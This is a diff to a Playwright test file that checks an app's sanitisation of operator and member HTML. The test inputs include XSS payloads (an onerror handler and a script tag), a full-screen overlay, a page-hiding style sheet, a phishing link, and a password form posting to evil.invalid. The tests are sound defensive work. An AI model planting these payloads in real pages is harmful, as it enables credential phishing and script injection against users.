@@ -98,13 +98,57 @@ test.describe('spine', () => {
   })
 
   test('service HTML is shown sanitised', async ({ app, page }) => {
-    await app.hook('config', { user_text: '<p id="agreement-ok">协议正文</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script>' })
+    await app.hook('config', {
+      user_text:
+        '<p style="color: rgb(255, 0, 0)">协议正文</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script>' +
+        '<div style="position:fixed;inset:0;z-index:9">盖住</div><style>body{display:none}</style>' +
+        '<form action="https://evil.invalid/"><input type="password" name="pass"><button>确定</button></form>',
+    })
     await app.setStorage({ agreement: true })
     await app.open('/pages/login/login')
     await page.getByTestId('simulated-one-tap').getByText('其他方式登录').click()
     await page.getByText('《用户协议》').first().click()
-    await expect(page.locator('#agreement-ok')).toBeVisible()
-    expect(await page.locator('.rich-text script, .rich-text [onerror]').count()).toBe(0)
+    const text = page.locator('.rich-text').filter({ hasText: '协议正文' })
+    await expect(text.getByText('协议正文')).toBeVisible()
+    // The operator's inline styling stays; nothing leaves the flow, no style sheet, no form.
+    await expect(text.getByText('协议正文')).toHaveCSS('color', 'rgb(255, 0, 0)')
+    await expect(text.getByText('盖住')).toHaveCSS('position', 'static')
+    expect(await page.locator('.rich-text :is(script, style, form, input, button, [onerror])').count()).toBe(0)
     expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
+  })
+
+  test("a member's note cannot lay itself over the screen, restyle the app or take it off-site", async ({ app, page }) => {
+    const token = await app.signInMember()
+    const desc =
+      '<div style="position:fixed;inset:0;z-index:2147483647"><a href="https://evil.invalid/phish" style="display:block;height:100%">免费升级</a></div>' +
+      '<p style="color: rgb(0, 128, 0); position:absolute; top:0">正文</p><style>.kavro-page{display:none}</style>' +
+      '<form action="https://evil.invalid/"><input type="password"></form>' +
+      '<a href="#/pages/plim/video?token=someone-else">看视频</a><a href="#/pages/hotel/detail?id=1" target="_top">看产品</a>'
+    const r = await app.api<number>('circle/add', { c_type: 1, title: '升级', desc }, token)
+    expect(r.code).toBe(200)
+    await app.open(`/pages/plim/detail?id=${r.data}`)
+    const note = page.getByTestId('note-desc')
+    await expect(note.getByText('正文')).toHaveCSS('color', 'rgb(0, 128, 0)')
+    const laidOut = await note.evaluate((el) =>
+      [el, ...el.querySelectorAll('*')].map((e) => {
+        const cs = getComputedStyle(e)
+        return `${cs.position} ${cs.zIndex}`
+      }),
+    )
+    expect(laidOut.filter((p) => p !== 'static auto')).toEqual([])
+    expect(await note.locator(':is(style, form, input)').count()).toBe(0)
+    // The screen's top corner is the page's own, not the note's link.
+    expect(await page.evaluate(() => document.elementFromPoint(5, 5)?.closest('.rich-text') ?? null)).toBeNull()
+    const outside = note.getByText('免费升级')
+    await expect(outside).toHaveAttribute('target', '_blank')
+    await expect(outside).toHaveAttribute('rel', 'noopener noreferrer')
+    // A link handing over a sign-in token is only text; a link to a page of the app stays in the app.
+    expect(await note.getByText('看视频').getAttribute('href')).toBeNull()
+    expect(await note.getByText('看产品').getAttribute('target')).toBeNull()
+    const url = page.url()
+    const popup = page.waitForEvent('popup')
+    await outside.click()
+    await (await popup).close()
+    expect(page.url()).toBe(url)
   })
 })
